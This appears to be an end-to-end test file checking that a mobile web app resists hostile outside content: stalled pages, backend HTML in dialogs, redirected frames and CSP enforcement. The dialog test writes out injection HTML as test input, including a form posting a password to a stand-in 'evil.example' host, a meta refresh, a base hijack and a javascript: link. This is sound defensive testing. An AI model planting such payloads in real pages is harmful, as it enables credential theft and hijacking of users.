/*
 * Checks that web content from outside cannot take over the app: a page whose server never
 * answers, backend HTML in a dialog, and framed pages that end up on the app's own address. The
 * tests hand such content to the app, act on it as a user would, and compare the address,
 * navigation stack and requests with what is expected. Each block has its own app, and the first
 * also runs a real HTTP server. Provoked policy violations must be cleared before their test ends.
 */
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { createServer, type Server, type ServerResponse } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Page, Route } from 'playwright-core';
import { useApp } from './harness';

type Entry = { kind: string; name: string };

const home = { prefs: { firstInstall: 'true' }, waitFor: '首页' };
const EVIL = 'https://evil.example/';

/** Records every request to the foreign host and answers it, so that a request that should never happen shows. */
async function watchEvil(page: Page): Promise<string[]> {
  const hits: string[] = [];
  await page.route(`${EVIL}**`, (route: Route) => {
    hits.push(route.request().url());
    // Answered here, so nothing reaches the network and a request that slips through still
    // completes visibly.
    return route.fulfill({ status: 200, contentType: 'text/html', body: '<title>evil</title>' });
  });
  // The same array the route handler goes on filling, so callers read it after their last action,
  // not right away.
  return hits;
}

describe('a web page whose server stalls', () => {
  const app = useApp();
  let server: Server;
  let stalled: string;
  // Keeps the unanswered responses; its length later proves that a request did arrive.
  const held: ServerResponse[] = [];

  beforeAll(async () => {
    // Accepts every request and never answers.
    server = createServer((_req, res) => {
      held.push(res);
    });
    // Port 0 lets the system choose a free one, which is why the address can be built only once
    // the server is listening.
    await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
    stalled = `http://127.0.0.1:${(server.address() as AddressInfo).port}/rules/`;
  });
  afterAll(async () => {
    // Has to come before close, which waits for open connections: the held requests never end, so
    // the hook would hang.
    server.closeAllConnections();
    await new Promise((resolve) => server.close(resolve));
  });

  it('shows 无法打开此网页 once the deadline has passed, under its title, and closes as usual', async () => {
    // The production deadline is a minute; the end-to-end build takes a shorter one through its settings.
    const page = await app.open({ ...home, settings: { webPageLoadDeadlineMs: 2000 } });
    await app.e2e('openWebPage', stalled, '详情规则');
    const cover = page.locator('[data-web-cover]');
    await cover.waitFor();
    // Half of the 2000 ms deadline: the cover is up and the message must not show yet.
    await page.waitForTimeout(1000);
    expect(await page.getByText('无法打开此网页').count()).toBe(0);
    await page.getByText('无法打开此网页').waitFor({ timeout: 5000 });
    // Rules out that the message came up without the page ever having been requested.
    expect(held.length).toBeGreaterThan(0);
    expect(await cover.count()).toBe(0);
    // With the frame removed, a late answer has nowhere left to appear.
    expect(await page.locator('.velk-web-page iframe').count()).toBe(0);
    expect(await page.locator('.velk-web-page .van-nav-bar__title').textContent()).toBe('详情规则');
    await page.locator('.velk-web-page .van-nav-bar__left').click();
    await expect.poll(async () => (await app.e2e<Entry[]>('stack')).map((e) => e.name)).toEqual(['/bottompage']);
  });
});

describe('backend HTML in a dialog', () => {
  const app = useApp();
  const stack = () => app.e2e<Entry[]>('stack');

  it('leaves the app where it was after taps on a form, an area link, a fixed overlay and a script link', async () => {
    const page = await app.open(home);
    // Set before the dialog opens, because the refresh in the HTML has a delay of 0 and would need
    // no tap.
    const hits = await watchEvil(page);
    const picture = `${app.backend.url}upload/rules.png`;
    // Each part tries another way out: a map laid over the picture, a form that posts a password,
    // a block covering the screen, a refresh, a base that would redirect relative links, a script
    // address and a route of the app itself.
    const msg =
      '<p>活动规则</p>' +
      `<img src="${picture}" usemap="#m" width="120" height="80">` +
      `<map name="m"><area shape="rect" coords="0,0,120,80" href="${EVIL}area"></map>` +
      `<form action="${EVIL}steal" method="post"><input type="password" name="pwd" value="123456"><button type="submit">登录</button></form>` +
      '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:rgba(255,0,0,0.5)">全屏覆盖</div>' +
      `<meta http-equiv="refresh" content="0;url=${EVIL}refresh"><base href="${EVIL}">` +
      `<a href="javascript:location.href='${EVIL}script'">领取</a> <a href="#/rq?h=E1">券</a>`;
    await app.e2e('DefaultDialog', '规则', msg);
    const dialog = page.locator('.default-dialog');
    await dialog.waitFor();
    // Taken with the dialog already open, so its own stack entry belongs to the state that must
    // not change.
    const where = page.url();
    const opened = await stack();

    await dialog.locator('img').click();
    await dialog.getByText('登录').click();
    await dialog.getByText('全屏覆盖').click();
    await dialog.getByText('领取').click();
    await dialog.getByText('券').click();
    // Enter would submit a form if one of its fields still had the focus.
    await page.keyboard.press('Enter');
    // Taps at bare coordinates, not on an element, hit whatever lies on top there, including a
    // block that had escaped the dialog.
    for (const [x, y] of [
      [10, 10],
      [195, 422],
      [380, 834],
    ])
      await page.mouse.click(x, y);
    // Gives a delayed navigation or request time to show before its absence is checked.
    await page.waitForTimeout(500);

    expect(hits).toEqual([]);
    expect(page.url()).toBe(where);
    // A base element that took effect would show here as the foreign host. The hash is cut off
    // before comparing.
    expect(await page.evaluate(() => document.baseURI)).toBe(where.split('#')[0]);
    expect(await stack()).toEqual(opened);
    // Looks at the markup as well, because taps alone would miss a dangerous element that merely
    // did not react.
    expect(await dialog.locator('.safe-html').locator('form, input, button, map, area, meta, base').count()).toBe(0);
    // The overlay is a plain block inside the dialog: the screen's corner belongs to the app.
    const corner = await page.evaluate(() => document.elementFromPoint(5, 5)?.closest('.safe-html') === null);
    expect(corner).toBe(true);
    // Pictures from the stand-in on loopback show in local builds.
    await expect
      .poll(() => dialog.locator('img').evaluate((img: HTMLImageElement) => img.naturalWidth))
      .toBeGreaterThan(0);

    await page.getByRole('button', { name: '知道了' }).click();
    await expect.poll(async () => (await stack()).map((e) => `${e.kind} ${e.name}`)).toEqual(['page /bottompage']);
    expect(app.consoleErrors).toEqual([]);
  });

  it('opens an http(s) link of the HTML in the in-app web page over the dialog', async () => {
    const page = await app.open(home);
    const site = `${app.backend.url}site/`;
    await app.e2e('DefaultDialog', '规则', `<p>详见 <a href="${site}">官网</a></p>`);
    await page.locator('.default-dialog').getByText('官网').click();
    await page.locator('.velk-web-page').waitFor();
    expect(await page.frameLocator('.velk-web-page__frame').locator('h1').textContent()).toBe('澄禾');
    // The link loaded inside the frame; the app's own address has not moved.
    expect(page.url()).toBe(app.appUrl);
    await page.locator('.velk-web-page .van-nav-bar__left').click();
    await expect.poll(() => page.locator('.velk-web-page').count()).toBe(0);
    // The arrow closed only the web page, and the dialog it was opened from is still there.
    expect(await page.locator('.default-dialog').count()).toBe(1);
  });
});

describe('web pages kept from the app', () => {
  const app = useApp();

  it("gives a page that redirects to the app's own origin an origin of its own, without reach into the app", async () => {
    const page = await app.open(home);
    const hop = `${app.backend.url}site/hop`;
    const landing = `${app.appUrl}__blank.html`;
    // The first address belongs to the backend and only the redirect leads to the app's origin, so
    // looking at the address passed in would not reveal it.
    await page.route(hop, (route) => route.fulfill({ status: 302, headers: { location: landing } }));
    await app.e2e('openWebPage', hop, '');
    await expect.poll(() => page.frames().some((f) => f.url() === landing)).toBe(true);
    const frame = page.frames().find((f) => f.url() === landing)!;
    // An opaque origin reads as the string 'null' and matches no other, even though the frame's
    // address is on the app's own host.
    expect(await frame.evaluate(() => window.origin)).toBe('null');
    expect(
      await frame.evaluate(() => {
        try {
          // Reading the document of a parent with another origin throws, which the catch turns
          // into a comparable value.
          return window.parent.document.title;
        } catch {
          return 'refused';
        }
      }),
    ).toBe('refused');
    expect(
      await frame.evaluate(() => {
        try {
          // typeof gives no protection here: in an opaque origin, reading localStorage itself
          // throws before typeof gets a value.
          return typeof localStorage.length;
        } catch {
          return 'refused';
        }
      }),
    ).toBe('refused');
  });

  it('refuses inline script and connections to other hosts under the content security policy', async () => {
    const page = await app.open(home);
    expect(await page.locator('meta[http-equiv="Content-Security-Policy"]').count()).toBe(1);
    // The policy judges the script element added to the page. An inline script runs as soon as it
    // is appended, so the flag would already be set when it is read below.
    await page.evaluate(() => {
      const script = document.createElement('script');
      script.textContent = 'window.__inline = 1';
      document.head.append(script);
    });
    // Both outcomes become strings, so a blocked request does not reject and end the test early.
    const fetched = await page.evaluate(
      (url) =>
        fetch(url).then(
          () => 'fetched',
          () => 'refused',
        ),
      `${EVIL}x`,
    );
    expect(fetched).toBe('refused');
    expect(await page.evaluate(() => (window as { __inline?: number }).__inline)).toBeUndefined();
    // Reports may arrive late and in either order, hence the polling and sorting. The first word
    // of each is the directive that was broken.
    await expect
      .poll(() => app.cspViolations.map((v) => v.split(' ')[0]).sort())
      .toEqual(['connect-src', 'script-src-elem']);
    // Provoked on purpose: the harness fails a test on any other.
    app.cspViolations.length = 0;
  });
});
